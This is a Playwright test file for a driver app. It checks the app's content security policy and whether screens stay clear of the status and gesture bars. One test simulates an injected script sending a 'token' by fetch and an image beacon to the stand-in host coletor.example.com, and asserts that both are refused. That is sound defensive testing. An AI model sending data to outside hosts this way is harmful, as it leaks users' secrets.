/*
 * Checks two things on the app as served: that its content security policy holds without hindering
 * the app, and that nothing visible lies under the system bars. The policy tests call
 * recordPolicyViolations before the first navigation, act, and then call the function it returned
 * to read what was refused. The edge-to-edge test emulates safe-area insets, moves from screen to
 * screen and measures each with underSystemBars. Both parts share the registration helpers, which
 * follow each other: toChecklist, openSelfie, sendSelfieFromGallery.
 */
import { expect, test, type Page } from '@playwright/test';
import { e2eBackendUrl } from '../playwright.config';
import { cariri, documentPhoto, juazeiro, logIn, resetBackend } from './helpers';

// Has a profile and no city yet: the city picker, then an empty checklist.
const profiled = { phone: '11900000002', password: 'perfil123' };

test.use({ geolocation: juazeiro, permissions: ['geolocation'] });

test.beforeEach(async ({ request }) => {
  await resetBackend(request);
});

/**
 * Records every refusal of the page's policy from its first line on. Playwright runs init scripts
 * outside the page's policy, so the listener is in place before the app's own code.
 */
async function recordPolicyViolations(page: Page): Promise<() => Promise<string[]>> {
  // Second source beside the in-page list. It lives in the test process and so outlasts
  // navigations, whereas the init script starts an empty list in each new document.
  const consoleReports: string[] = [];
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) consoleReports.push(message.text());
  });
  await page.addInitScript(() => {
    const seen: string[] = [];
    Object.defineProperty(window, '__policyViolations', { value: seen });
    document.addEventListener('securitypolicyviolation', (event) => {
      // An inline script gives a line such as "script-src-elem refused inline (…)". The tests
      // match on this beginning, so its wording has to stay in step with their patterns.
      seen.push(`${event.effectiveDirective} refused ${event.blockedURI || 'inline'} (${event.sourceFile})`);
    });
  });
  // Both sources are read when the returned function is called, not when recording starts. One
  // refusal may show up in both, so callers compare with an empty list or look for a matching line
  // and don't count.
  return async () => [
    ...(await page.evaluate(
      () => (window as unknown as { __policyViolations: string[] }).__policyViolations,
    )),
    ...consoleReports,
  ];
}

/** The registration steps of a driver with a profile: the city, then the checklist. */
async function toChecklist(page: Page) {
  // Needs the freshly reset backend: once this driver has chosen a city, the city picker would no
  // longer be the next screen.
  await logIn(page, profiled.phone, profiled.password);
  await expect(page.getByRole('heading', { name: 'Onde você vai trabalhar?' })).toBeVisible();
  await page.getByRole('button', { name: 'Fortaleza / CE' }).click();
  await expect(page.getByRole('heading', { name: 'Complete seu cadastro' })).toBeVisible();
}

async function openSelfie(page: Page) {
  await page.getByRole('button', { name: /^Foto do rosto/ }).click();
  await expect(page.getByRole('button', { name: 'Escolher da galeria' })).toBeVisible();
}

async function sendSelfieFromGallery(page: Page) {
  // The wait starts before the click and isn't awaited yet, since the chooser opens during the
  // click and its event would otherwise be missed.
  const chooser = page.waitForEvent('filechooser');
  await page.getByRole('button', { name: 'Escolher da galeria' }).click();
  await (await chooser).setFiles({ name: 'selfie.png', mimeType: 'image/png', buffer: documentPhoto() });
  await expect(page.getByText('Documento enviado: Foto do rosto')).toBeVisible();
}

test.describe('the content security policy', () => {
  test('is in the built page, names the backend and leaves no inline script', async ({ request }) => {
    // Fetched without a browser page, so this is the markup as served, before any script could add
    // to it.
    const html = await (await request.get('/')).text();
    // Without a match the policy becomes an empty string, and the next expectation fails instead
    // of the regular expression's result throwing.
    const policy = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1] ?? '';
    // The semicolon matters: it shows that nothing follows 'self' in the directive.
    expect(policy).toContain("script-src 'self';");
    // The general https: is still allowed here. A later test shows it narrowed to named hosts once
    // the map settings have arrived.
    expect(policy).toContain(`connect-src 'self' ${e2eBackendUrl} https:;`);
    expect(policy).not.toMatch(/unsafe-eval/);
    const scripts = [...html.matchAll(/<script\b([^>]*)>([\s\S]*?)<\/script>/gi)];
    // With no script found, the loop below would check nothing and pass.
    expect(scripts.length).toBeGreaterThan(0);
    for (const [, attributes, body] of scripts) {
      expect(attributes).toMatch(/\bsrc=/);
      expect(body.trim()).toBe('');
    }
  });

  test('refuses nothing the app does: login, a registration step, the map', async ({ page }) => {
    const violations = await recordPolicyViolations(page);

    await page.goto('/');
    await expect(page.getByRole('heading', { name: 'Entre com seu celular' })).toBeVisible();
    await page.getByRole('button', { name: 'Esqueci minha senha' }).click();
    await expect(page.getByText('Recuperar a senha pelo app chega em breve.')).toBeVisible();

    // Registration steps: the city, the checklist, a photo from the gallery scaled and sent.
    await toChecklist(page);
    await openSelfie(page);
    await sendSelfieFromGallery(page);
    // Logs the first driver out, so that the approved one can log in on the same page and
    // recording continues.
    await page.getByRole('button', { name: 'Sair' }).click();

    // The map of an approved driver, its tiles fetched from the backend and drawn by MapLibre's worker.
    const tile = page.waitForResponse((r) => r.url().startsWith(`${e2eBackendUrl}/__tiles/`) && r.ok());
    await logIn(page, cariri.phone, cariri.password);
    await expect(page.locator('canvas.maplibregl-canvas')).toBeVisible();
    // The wait was set up before login, because the first tile may arrive before the canvas is
    // seen.
    await tile;
    await page.getByRole('button', { name: 'Minha localização' }).click();
    // Leaves time for refusals that arrive after the last action; an empty list read at once would
    // prove less.
    await page.waitForTimeout(1000);

    expect(await violations()).toEqual([]);
  });

  test('would report an inline script, so a clean run means something', async ({ page }) => {
    const violations = await recordPolicyViolations(page);
    await page.goto('/');
    await expect(page.getByRole('heading', { name: 'Entre com seu celular' })).toBeVisible();
    // The evaluate call itself isn't subject to the page's policy, but the script element it
    // inserts is. That makes it a dependable way to provoke a refusal.
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.__ranInline = true';
      document.head.append(script);
    });
    await expect.poll(violations).toContainEqual(expect.stringMatching(/^script-src-elem refused inline/));
    // The report alone would not show that the script was stopped; the absent global does.
    expect(await page.evaluate(() => '__ranInline' in window)).toBe(false);
  });

  test('once the map settings are in, requests and images may go only to the app, the backend and the tile hosts', async ({
    page,
  }) => {
    const violations = await recordPolicyViolations(page);
    const tile = page.waitForResponse((r) => r.url().startsWith(`${e2eBackendUrl}/__tiles/`) && r.ok());
    await logIn(page, cariri.phone, cariri.password);
    await expect(page.locator('canvas.maplibregl-canvas')).toBeVisible();
    await tile;
    // Several policies on one page apply together, and a request must satisfy each of them. The
    // added meta element can therefore only tighten the first one, never loosen it.
    const policies = await page.evaluate(() =>
      [...document.head.querySelectorAll('meta[http-equiv="Content-Security-Policy"]')].map((meta) =>
        meta.getAttribute('content'),
      ),
    );
    const narrowed = `'self' ${e2eBackendUrl} https://server.arcgisonline.com data: blob:`;
    // Exactly two policies in this order: the broad one from the page, then the narrow one
    // compared as a whole string, so an extra host or directive would fail.
    expect(policies).toEqual([
      expect.stringContaining('https:;'),
      `connect-src ${narrowed}; img-src ${narrowed}`,
    ]);

    // What a script that got into the page would try: a fetch and an image beacon to its own host.
    const outcome = await page.evaluate(async () => {
      new Image().src = 'https://coletor.example.com/pixel.gif?t=1';
      // Both outcomes become strings, since a rejected fetch would make evaluate throw. The first
      // policy's https: would let this request through, so its refusal comes from the second. An
      // unreachable host would also end as "refused"; the recorded violations below tell the two
      // apart.
      return fetch('https://coletor.example.com/t', { method: 'POST', body: 'token' }).then(
        () => 'sent',
        () => 'refused',
      );
    });
    expect(outcome).toBe('refused');
    await expect
      .poll(violations)
      .toEqual(
        expect.arrayContaining([
          expect.stringMatching(/^img-src refused https:\/\/coletor\.example\.com/),
          expect.stringMatching(/^connect-src refused https:\/\/coletor\.example\.com/),
        ]),
      );

    // The app goes on as before: more tiles as the map moves, and the account screens.
    const moreTiles = page.waitForResponse((r) => r.url().startsWith(`${e2eBackendUrl}/__tiles/`) && r.ok());
    // A double click zooms the map in, which makes it ask for tiles it doesn't have yet.
    await page.locator('canvas.maplibregl-canvas').dblclick({ position: { x: 80, y: 420 } });
    await moreTiles;
    await page.getByRole('button', { name: 'Menu', exact: true }).click();
    for (const [entry, title] of [
      [/^Carteira/, 'Carteira'],
      [/^Histórico/, 'Histórico'],
      [/^Atividades/, 'Atividades'],
    ] as const) {
      await page.getByRole('button', { name: entry }).click();
      await expect(page.getByRole('heading', { level: 1, name: title, exact: true })).toBeVisible();
      await page.goBack();
      await expect(page.getByRole('heading', { level: 1, name: 'Menu', exact: true })).toBeVisible();
    }
    await page.waitForTimeout(500);
    // The two provoked refusals are filtered out by their host; whatever remains was caused by the
    // app itself.
    expect((await violations()).filter((line) => !line.includes('coletor.example.com'))).toEqual([]);
  });
});

// ---------------------------------------------------------------------------------------------
// Edge to edge: a 32 px status bar and a 24 px gesture bar over the page.

const insets = { top: 32, bottom: 24 };

// The inner hook runs after the file's own reset and before the page is opened, so the first
// layout already has the insets. They are set through a DevTools session, which ties these tests
// to Chromium.
test.describe('edge to edge', () => {
  test.use({ viewport: { width: 412, height: 640 } });

  test.beforeEach(async ({ page }) => {
    const cdp = await page.context().newCDPSession(page);
    await cdp.send('Emulation.setSafeAreaInsetsOverride', {
      insets: { top: insets.top, bottom: insets.bottom, left: 0, right: 0 },
    });
  });

  /**
   * The visible controls and texts that reach into the status bar (at the top of each scrolled
   * area) or into the gesture bar (at its end). Each box is clipped by the areas that scroll it, and
   * the page that a modal hides behind it does not count.
   */
  async function underSystemBars(page: Page): Promise<string[]> {
    // Runs inside the browser, so it can't reach variables of the test. The band and the insets
    // have to come in as its argument.
    const probe = ({ band, bars }: { band: 'top' | 'bottom'; bars: typeof insets }) => {
      const height = window.innerHeight;
      const controls =
        'button, a[href], input, textarea, select, [role="button"], [role="tab"], [role="switch"], [role="checkbox"], [role="img"]';
      const hidden = (element: Element) =>
        // A modal hides the page behind it this way.
        element.closest('body > [aria-hidden="true"], [inert]') !== null ||
        getComputedStyle(element).visibility === 'hidden';
      // Cuts a box down to what can be seen, by intersecting it with each clipping ancestor and
      // then with the window. A button from 20 to 60 in a list that starts at 56 becomes 56 to 60,
      // and so doesn't count as lying under a 32 px status bar.
      const clip = (element: Element, rect: DOMRect) => {
        let { top, bottom, left, right } = rect;
        for (let a = element.parentElement; a; a = a.parentElement) {
          const style = getComputedStyle(a);
          // An ancestor whose overflow is visible on both axes cuts nothing off.
          if (style.overflowX === 'visible' && style.overflowY === 'visible') continue;
          const box = a.getBoundingClientRect();
          top = Math.max(top, box.top);
          bottom = Math.min(bottom, box.bottom);
          left = Math.max(left, box.left);
          right = Math.min(right, box.right);
        }
        return { top: Math.max(top, 0), bottom: Math.min(bottom, height), left, right };
      };
      // A box clipped to nothing never clashes, and half a pixel is tolerated for fractional
      // layout. In a window 640 high the gesture bar starts at 616: a button ending at 616 passes,
      // one ending at 620 is reported.
      const clash = (r: { top: number; bottom: number; left: number; right: number }) =>
        r.bottom > r.top + 0.5 &&
        r.right > r.left + 0.5 &&
        (band === 'top' ? r.top < bars.top - 0.5 : r.bottom > height - bars.bottom + 0.5);

      const found: string[] = [];
      for (const element of document.querySelectorAll(controls)) {
        if (hidden(element)) continue;
        const r = clip(element, element.getBoundingClientRect());
        if (clash(r)) {
          const name = element.getAttribute('aria-label') ?? element.textContent?.trim() ?? element.tagName;
          found.push(
            `${band}: ${element.tagName.toLowerCase()} “${name}” at ${Math.round(r.top)}–${Math.round(r.bottom)}`,
          );
        }
      }
      // Text is walked separately, because headings, paragraphs and labels aren't in the selector
      // for controls.
      const walker = document.createTreeWalker(document.body, NodeFilter.SHOW_TEXT);
      for (let node = walker.nextNode(); node; node = walker.nextNode()) {
        const text = node.textContent?.trim() ?? '';
        const parent = node.parentElement;
        if (!text || !parent || hidden(parent)) continue;
        const range = document.createRange();
        range.selectNodeContents(node);
        // A range gives a rectangle for each rendered line, so wrapped text is measured line by
        // line, without its parent's padding.
        for (const rect of range.getClientRects()) {
          const r = clip(parent, rect);
          if (clash(r)) found.push(`${band}: text “${text}” at ${Math.round(r.top)}–${Math.round(r.bottom)}`);
        }
      }
      return found;
    };

    // Moves everything that can scroll, nested areas included. Setting scrollTop to the full
    // scrollHeight is enough for the end, since the browser limits it to the largest possible
    // offset.
    const scrollAll = (to: string) => {
      for (const element of [document.scrollingElement, ...document.querySelectorAll('*')]) {
        if (!element || element.scrollHeight <= element.clientHeight) continue;
        element.scrollTop = to === 'start' ? 0 : element.scrollHeight;
      }
    };

    // Each bar is probed only at its own end of the scroll. Halfway, content may pass beneath a
    // bar and still be scrolled clear of it. The last call returns to the start, so the following
    // steps find the page as they left it.
    await page.evaluate(scrollAll, 'start');
    const top = await page.evaluate(probe, { band: 'top' as const, bars: insets });
    await page.evaluate(scrollAll, 'end');
    const bottom = await page.evaluate(probe, { band: 'bottom' as const, bars: insets });
    await page.evaluate(scrollAll, 'start');
    return [...top, ...bottom];
  }

  test('controls and texts stay clear of the status bar and the gesture bar', async ({ page }) => {
    await page.goto('/');
    // The override is in force, or nothing below would mean anything.
    expect(
      await page.evaluate(() => {
        const probe = document.createElement('div');
        // The fallback of 0px makes a missing override visible as a wrong number.
        probe.style.paddingTop = 'env(safe-area-inset-top, 0px)';
        probe.style.paddingBottom = 'env(safe-area-inset-bottom, 0px)';
        document.body.append(probe);
        const { paddingTop, paddingBottom } = getComputedStyle(probe);
        probe.remove();
        return [paddingTop, paddingBottom];
      }),
    ).toEqual([`${insets.top}px`, `${insets.bottom}px`]);

    await test.step('the login screen, and its snackbar', async () => {
      // A small phone, so that the form runs from the top of the screen to its bottom.
      await page.setViewportSize({ width: 360, height: 560 });
      await expect(page.getByRole('heading', { name: 'Entre com seu celular' })).toBeVisible();
      // Soft expectations record a failure and let the test go on, so one run lists the clashes of
      // every screen it reaches.
      expect.soft(await underSystemBars(page)).toEqual([]);
      await page.getByRole('button', { name: 'Esqueci minha senha' }).click();
      await expect(page.getByText('Recuperar a senha pelo app chega em breve.')).toBeVisible();
      // Boxes measured while the snackbar is still moving would give passing positions, so it is
      // left to settle. The sheets get the same pause.
      await page.waitForTimeout(400);
      expect.soft(await underSystemBars(page)).toEqual([]);
      await page.setViewportSize({ width: 412, height: 640 });
    });

    await test.step('a page with an app bar, two sheets and a snackbar along the bottom', async () => {
      await toChecklist(page);
      expect.soft(await underSystemBars(page)).toEqual([]);

      await page.getByRole('button', { name: 'Cadastrar veículo' }).click();
      await expect(page.getByRole('heading', { name: 'Seu veículo' })).toBeVisible();
      await page.waitForTimeout(400);
      expect.soft(await underSystemBars(page)).toEqual([]);
      await page.keyboard.press('Escape');
      // The first sheet must be gone before the next opens, or its controls would be measured too.
      await expect(page.getByRole('heading', { name: 'Seu veículo' })).toBeHidden();

      await openSelfie(page);
      await page.waitForTimeout(400);
      expect.soft(await underSystemBars(page)).toEqual([]);

      await sendSelfieFromGallery(page);
      await page.waitForTimeout(400);
      expect.soft(await underSystemBars(page)).toEqual([]);
      await page.getByRole('button', { name: 'Sair' }).click();
    });

    await test.step('the workspace: the map tab and the rides tab', async () => {
      await logIn(page, cariri.phone, cariri.password);
      await expect(page.locator('canvas.maplibregl-canvas')).toBeVisible();
      await expect(page.getByRole('button', { name: 'Minha localização' })).toBeVisible();
      expect.soft(await underSystemBars(page)).toEqual([]);

      await page
        .getByRole('navigation')
        .getByRole('button', { name: /Corridas/ })
        .click();
      await expect(page.getByRole('tab', { name: /^Disponíveis/ })).toBeVisible();
      expect.soft(await underSystemBars(page)).toEqual([]);
    });
  });
});
